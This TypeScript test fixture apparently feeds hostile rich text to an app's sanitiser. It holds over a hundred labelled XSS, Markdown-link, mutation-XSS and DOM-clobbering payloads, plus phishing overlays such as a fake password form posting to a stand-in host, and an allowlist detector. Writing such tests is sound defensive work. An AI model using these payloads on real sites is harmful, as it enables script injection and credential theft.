/**
 * Hostile rich text for every field that shows service HTML or Markdown. A payload that runs calls
 * `__pwn(n)` (n: its place in the list), directly or from a frame through `top`; tests define it.
 * Grouped by what each tries: run code, take over the screen, post a form elsewhere, shadow page
 * globals, or slip past the parser (mutation and namespace tricks, Markdown's own syntax).
 */
export interface HostilePayload {
  label: string;
  html: string;
}

const RUN = '$PWN';

const scripts: [string, string][] = [
  ['script element', `<script>${RUN}</script>`],
  ['script in capitals', `<SCRIPT>${RUN}</SCRIPT>`],
  ['script with a data source', `<script src="data:text/javascript,${RUN}"></script>`],
  ['outside script', '<script src="https://evil.test/x.js"></script>'],
  ['script split by a tag', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['picture error handler', `<img src=x onerror="${RUN}">`],
  ['handler in mixed case', `<img src=x oNeRrOr="${RUN}">`],
  ['handler after a slash', `<img/src/onerror=${RUN}>`],
  ['handler after a line break', `<img src=x\nonerror=${RUN}>`],
  ['handler on an outside picture', `<img src="https://img.test/a.png" onload="${RUN}">`],
  ['svg load handler', `<svg onload="${RUN}"><circle r="4"></circle></svg>`],
  ['body load handler', `<body onload="${RUN}">`],
  ['details toggle', `<details open ontoggle="${RUN}"><summary>more</summary>x</details>`],
  ['autofocus input', `<input autofocus onfocus="${RUN}">`],
  ['autofocus select', `<select autofocus onfocus="${RUN}"><option>a</option></select>`],
  ['autofocus text area', `<textarea autofocus onfocus="${RUN}"></textarea>`],
  ['media error', `<video><source onerror="${RUN}"></video><audio src=x onerror="${RUN}"></audio>`],
  ['marquee start', `<marquee onstart="${RUN}">news</marquee>`],
  ['click handler on a link', `<a href="https://x.test" onclick="${RUN}">tap</a>`],
  ['pointer handler on a paragraph', `<p onpointerover="${RUN}" onpointerdown="${RUN}">touch me</p>`],
  ['animation end handler', `<p style="animation:a 1s" onanimationend="${RUN}">a</p>`],
  ['image element alias', `<image src=x onerror="${RUN}">`],
  ['encoded handler body', `<img src=x onerror="&#95;&#95;pwn('encoded')">`],
  [
    'handler in a table',
    `<table><tr><td onmouseover="${RUN}" background="javascript:${RUN}">x</td></tr></table>`,
  ],
  ['template content', `<template><img src=x onerror="${RUN}"></template>`],
  ['noscript content', `<noscript><img src=x onerror="${RUN}"></noscript>`],
];

const addresses: [string, string][] = [
  ['script link', `<a href="javascript:${RUN}">tap</a>`],
  ['script link in capitals', `<a href="JaVaScRiPt:${RUN}">tap</a>`],
  ['script link with a tab', `<a href="java\tscript:${RUN}">tap</a>`],
  ['script link with an encoded tab', `<a href="java&#x09;script:${RUN}">tap</a>`],
  ['script link with a line break', `<a href="java&#10;script:${RUN}">tap</a>`],
  [
    'script link in entities',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">tap</a>`,
  ],
  ['script link with a colon entity', `<a href="javascript&colon;${RUN}">tap</a>`],
  ['script link behind a control character', `<a href="\u0001javascript:${RUN}">tap</a>`],
  ['script link behind a line separator', `<a href="\u2028javascript:${RUN}">tap</a>`],
  ['script link behind blanks', `<a href="   javascript:${RUN}">tap</a>`],
  ['vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['html data link', `<a href="data:text/html,<script>top.${RUN}</script>">tap</a>`],
  ['script picture', `<img src="javascript:${RUN}">`],
  ['html data picture', '<img src="data:text/html;base64,PHNjcmlwdD50b3AuX19wd24oMCk8L3NjcmlwdD4=">'],
  ['script frame', `<iframe src="javascript:top.${RUN}"></iframe>`],
  ['html data frame', `<iframe src="data:text/html,<script>top.${RUN}</script>"></iframe>`],
  ['frame with its own document', `<iframe srcdoc="<script>top.${RUN}</script>"></iframe>`],
  ['object with a script address', `<object data="javascript:${RUN}"></object>`],
  ['embed with a script address', `<embed src="javascript:${RUN}">`],
  ['form with a script action', `<form action="javascript:${RUN}"><button>go</button></form>`],
  [
    'button with a script form action',
    `<form id="f"></form><button form="f" formaction="javascript:${RUN}">go</button>`,
  ],
  ['image input with a handler', `<input type="image" src=x onerror="${RUN}">`],
  ['refresh to a script address', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['video poster script', `<video poster="javascript:${RUN}"></video>`],
  [
    'svg link with a script address',
    `<svg><a href="javascript:${RUN}"><rect width="100" height="100"></rect></a></svg>`,
  ],
  [
    'svg xlink with a script address',
    `<svg><a xlink:href="javascript:${RUN}"><text y="20">tap</text></a></svg>`,
  ],
  ['math link', `<math href="javascript:${RUN}">tap</math>`],
  [
    'math action link',
    `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">tap</maction></math>`,
  ],
  ['frame set', `<frameset onload="${RUN}"><frame src="javascript:top.${RUN}"></frameset>`],
];

const markdown: [string, string][] = [
  ['Markdown script link', `[guide](javascript:${RUN})`],
  ['Markdown script link in capitals', `[guide](JAVASCRIPT:${RUN})`],
  ['Markdown script link in entities', `[guide](&#106;avascript:${RUN})`],
  ['Markdown script link in angle brackets', `[guide](<javascript:${RUN}>)`],
  ['Markdown reference to a script link', `[guide][r]\n\n[r]: javascript:${RUN}`],
  ['Markdown autolink to a script', `<javascript:${RUN}>`],
  ['Markdown data link', '[guide](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
  ['Markdown script picture', `![fish](javascript:${RUN})`],
  ['Markdown picture with a breaking title', `![fish](https://img.test/a.png "a\\" onerror=\\"${RUN}")`],
  ['Markdown picture in a script link', `[![fish](https://img.test/a.png)](javascript:${RUN})`],
  ['Markdown link text holding HTML', `[<img src=x onerror="${RUN}">](https://x.test)`],
  ['HTML block inside Markdown', `<div>\n\n<img src=x onerror="${RUN}">\n\n</div>`],
  ['HTML inside bold', `**strong<img src=x onerror="${RUN}">**`],
  ['HTML inside a table cell', `| a |\n|---|\n| <img src=x onerror="${RUN}"> |`],
  ['HTML inside a list', `- one\n- <svg onload="${RUN}"></svg>`],
  ['HTML inside a heading', `## <a href="javascript:${RUN}">heading</a>`],
  ['HTML inside a quote', `> <iframe src="javascript:top.${RUN}"></iframe>`],
  ['code span holding HTML', `\`<img src=x onerror="${RUN}">\``],
  ['code block holding HTML', `\`\`\`\n<script>${RUN}</script>\n\`\`\``],
  ['Markdown task list', '- [x] fed\n- [ ] water changed'],
];

const overlays: [string, string][] = [
  [
    'session-expired form over the screen',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.test/steal" method="post">' +
      '<p>Session expired, enter your password</p><input type="email" name="email"><input type="password" name="password">' +
      '<button type="submit">Sign in</button></form></div>',
  ],
  ['one style line blanks the app', '<style>*{display:none!important}</style>'],
  ['style that hides the app root', '<style>ion-app,app-root{visibility:hidden}</style>'],
  ['outside style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
  ['style sheet import', '<style>@import url(https://evil.test/track.css);</style>'],
  ['tracking background', '<p style="background:url(https://evil.test/track.png)">x</p>'],
  [
    'tap thief over the menu',
    '<a href="https://evil.test" style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9999">x</a>',
  ],
  [
    'box over the answer menu',
    '<p style="position:relative;top:-60px;height:120px;margin-bottom:-120px;z-index:50">cover</p>',
  ],
  ['negative margins over the screen', '<div style="margin:-2000px;padding:2000px;background:#fff">x</div>'],
  ['transform out of place', '<span style="display:block;transform:translateY(-400px) scale(9)">x</span>'],
  ['the app page class', '<div class="ion-page">cover</div>'],
  ['the app pill class', '<a class="pill icon-button" href="https://evil.test">Delete</a>'],
  ['an open dialog', '<dialog open>Enter your password <input type="password"></dialog>'],
  ['a popover', '<div popover id="p">Enter your password</div><button popovertarget="p">open</button>'],
  ['sticky header', '<h1 style="position:sticky;top:0;z-index:10">Official notice</h1>'],
  [
    'whole-screen svg',
    '<svg width="5000" height="5000" style="position:fixed;top:0;left:0"><rect width="5000" height="5000" fill="#fff"></rect></svg>',
  ],
  [
    'outside form',
    '<form action="https://evil.test/steal" method="post"><input name="q"><button>Search</button></form>',
  ],
  [
    'form controls without a form',
    '<input type="password" placeholder="Password"><select><option>a</option></select><textarea>x</textarea><button>ok</button>',
  ],
  ['old search index', '<isindex action="https://evil.test" prompt="Password">'],
  ['refresh to an outside page', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
  ['base address for the whole app', '<base href="https://evil.test/">'],
  [
    'outside frame',
    '<iframe src="https://evil.test/login" style="position:fixed;inset:0;width:100%;height:100%"></iframe>',
  ],
  ['object with an outside page', '<object data="https://evil.test/login" type="text/html"></object>'],
  ['large fonts and colours', '<font size="7" color="red" face="Impact">WARNING</font>'],
  [
    'table set to the screen',
    '<table style="position:fixed;top:0;left:0;width:100%;height:100%"><tr><td>x</td></tr></table>',
  ],
];

const clobbering: [string, string][] = [
  ['picture named cookie', '<img src="https://img.test/a.png" name="cookie">'],
  ['form named getElementById', '<form name="getElementById"></form>'],
  ['link with the id location', '<a id="location" href="https://evil.test">x</a>'],
  ['picture with the id localStorage', '<img src="https://img.test/a.png" id="localStorage">'],
  ['embed named body', '<embed name="body">'],
  ['form clobbering attributes', '<form><input name="attributes"><input name="parentNode"></form>'],
  ['the test marker itself', '<img src="https://img.test/a.png" name="__pwn" id="__pwn">'],
  [
    'page globals of the app',
    '<a id="Capacitor" href="https://x.test">a</a><img src="https://img.test/a.png" name="Ionic"><p id="ng">n</p>',
  ],
  [
    'two anchors make a collection',
    '<a id="config" href="https://x.test">a</a><a id="config" name="url" href="javascript:void(0)">b</a>',
  ],
  ['form with a named action', '<form id="f"><input name="action" value="https://evil.test"></form>'],
  ['object named defaultView', '<object name="defaultView"></object>'],
  [
    'element named document properties',
    '<img src="https://img.test/a.png" name="activeElement"><img src="https://img.test/a.png" name="forms">',
  ],
];

const parser: [string, string][] = [
  ['comment hiding a picture', `<!--<img src="--><img src=x onerror="${RUN}">`],
  [
    'noscript closing in an attribute',
    `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`,
  ],
  ['style closing in an attribute', `<style><p title="</style><img src=x onerror=${RUN}>"></p></style>`],
  [
    'text area closing in an attribute',
    `<textarea><p title="</textarea><img src=x onerror=${RUN}>"></p></textarea>`,
  ],
  ['title closing in an attribute', `<title><p title="</title><img src=x onerror=${RUN}>"></p></title>`],
  ['xmp closing in an attribute', `<xmp><p title="</xmp><img src=x onerror=${RUN}>"></p></xmp>`],
  [
    'noembed closing in an attribute',
    `<noembed><p title="</noembed><img src=x onerror=${RUN}>"></p></noembed>`,
  ],
  [
    'noframes closing in an attribute',
    `<noframes><p title="</noframes><img src=x onerror=${RUN}>"></p></noframes>`,
  ],
  ['listing with escaped markup', `<listing>&lt;img src=x onerror=${RUN}&gt;</listing>`],
  ['template inside a select', `<select><template><img src=x onerror="${RUN}"></template></select>`],
  [
    'style inside a broken option',
    `<option><style></option></select><b><img src=x onerror=${RUN}></style></option>`,
  ],
  ['attribute closing a paragraph', `<p id="</p><img src=x onerror=${RUN}>">x</p>`],
  [
    'escaped markup in a title',
    `<a href="https://x.test" title="&lt;/a&gt;&lt;img src=x onerror=${RUN}&gt;">x</a>`,
  ],
  ['backticks in an address', `<img src="x\` \`<script>${RUN}</script>"\` \`>`],
  ['broken tag holding a script', `<b <script>${RUN}</script>0</script></b>`],
  ['script opener inside a tag', `<b><script<b></b><${RUN}</script </b></b>`],
  ['character data in HTML', `<div><![CDATA[</div><img src=x onerror=${RUN}>]]></div>`],
  ['processing instruction', `<?xml-stylesheet href="javascript:${RUN}"?><img src=x onerror=${RUN}>`],
  ['conditional comment', `<!--[if]><script>${RUN}</script --><!--[if<img src=x onerror=${RUN}//]> -->`],
  [
    'nested forms with math',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  ],
  [
    'math table with a comment',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${RUN}&gt;">`,
  ],
  [
    'math heading with an svg style',
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${RUN}>"></style></h1>`,
  ],
];

const namespaces: [string, string][] = [
  ['svg style closing in an attribute', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`],
  ['svg paragraph with a style', `<svg><p><style><g title="</style><img src=x onerror=${RUN}>">`],
  ['svg foreign object', `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`],
  [
    'svg foreign object with a style',
    `<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;${RUN}<!--"></style>`,
  ],
  [
    'math html annotation',
    `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${RUN}></style></annotation-xml></math>`,
  ],
  [
    'math annotation with a style',
    `<math><annotation-xml encoding="text/html"><p><style><p title="</style><iframe onload&#x3d;${RUN}<!--"></style>`,
  ],
  ['svg script', `<svg><script>${RUN}</script></svg>`],
  ['svg set of a handler', `<svg><set attributeName="onload" to="${RUN}"></set></svg>`],
  [
    'svg animate to a script address',
    `<svg><a><animate attributeName="href" to="javascript:${RUN}"></animate><text y="20">tap</text></a></svg>`,
  ],
  ['svg image with a script address', `<svg><image href="javascript:${RUN}"></image></svg>`],
  [
    'svg use of a data document',
    '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCcgeG1sbnM9J2h0dHA6Ly93d3cudzMub3JnLzIwMDAvc3ZnJz48L3N2Zz4=#x"></use></svg>',
  ],
  ['svg title holding a style', `<svg><title><style><img src onerror=${RUN}></style></title></svg>`],
  [
    'svg description with a noscript',
    `a<svg><xss><desc><noscript>&lt;/noscript>&lt;/desc>&lt;s>&lt;/s>&lt;style>&lt;a title="&lt;/style>&lt;img src onerror=${RUN}>"></noscript></desc></xss></svg>`,
  ],
  [
    'math fake element and options',
    `<math><mtext><option><fakefake><option></option><mglyph><svg><mtext><style><a title="</style><img src='#' onerror='${RUN}'>">`,
  ],
  [
    'svg text area with a style',
    `<svg></p><textarea><title><style></textarea><img src=x onerror=${RUN}></style></title></svg>`,
  ],
  [
    'math text area with a style',
    `<math></p><textarea><mi><style></textarea><img src=x onerror=${RUN}></mi></math>`,
  ],
];

/** These swallow whatever follows them, so they come last when the corpus is sent as one text. */
const swallowing: [string, string][] = [
  ['unclosed attribute', `<img src="https://img.test/a.png" alt="x><img src=x onerror=${RUN}>`],
  ['plain text mode', `<plaintext><img src=x onerror=${RUN}>`],
];

/** The whole corpus, each payload calling `__pwn` with its own place in the list. */
export const HOSTILE_PAYLOADS: HostilePayload[] = [
  ...scripts,
  ...addresses,
  ...markdown,
  ...overlays,
  ...clobbering,
  ...parser,
  ...namespaces,
  ...swallowing,
].map(([label, html], n) => ({ label, html: html.replaceAll(RUN, `__pwn(${n})`) }));

/**
 * What in rendered rich text could run, cover the screen, post elsewhere or shadow a page global:
 * an empty list when nothing could. Self-contained, so end-to-end tests can run it in the page.
 */
export function hazards(root: Element): string[] {
  const tags = new Set(
    'p br h1 h2 h3 h4 h5 h6 strong b em i u s del sub sup span blockquote ul ol li a img hr pre code table thead tbody tfoot tr th td'.split(
      ' ',
    ),
  );
  const attributes = new Set([
    'href',
    'src',
    'alt',
    'title',
    'class',
    'start',
    'align',
    'colspan',
    'rowspan',
    'target',
    'rel',
  ]);
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName;
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${tag}> outside HTML`);
    else if (!tags.has(tag)) found.push(`<${tag}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      if (!attributes.has(name)) found.push(`<${tag} ${name}>`);
      else if (name === 'href' && !/^(?:https?:\/\/|mailto:)/i.test(value))
        found.push(`<${tag} href="${value}">`);
      else if (name === 'src' && !/^(?:https?:\/\/|data:image\/)/i.test(value))
        found.push(`<${tag} src="${value}">`);
      else if (name === 'class' && value.split(/\s+/).some((c) => c && !c.startsWith('ql-'))) {
        found.push(`<${tag} class="${value}">`);
      }
    }
    if (
      tag === 'a' &&
      element.hasAttribute('href') &&
      element.getAttribute('rel') !== 'noopener noreferrer'
    ) {
      found.push('<a> without rel="noopener noreferrer"');
    }
  }
  return found;
}
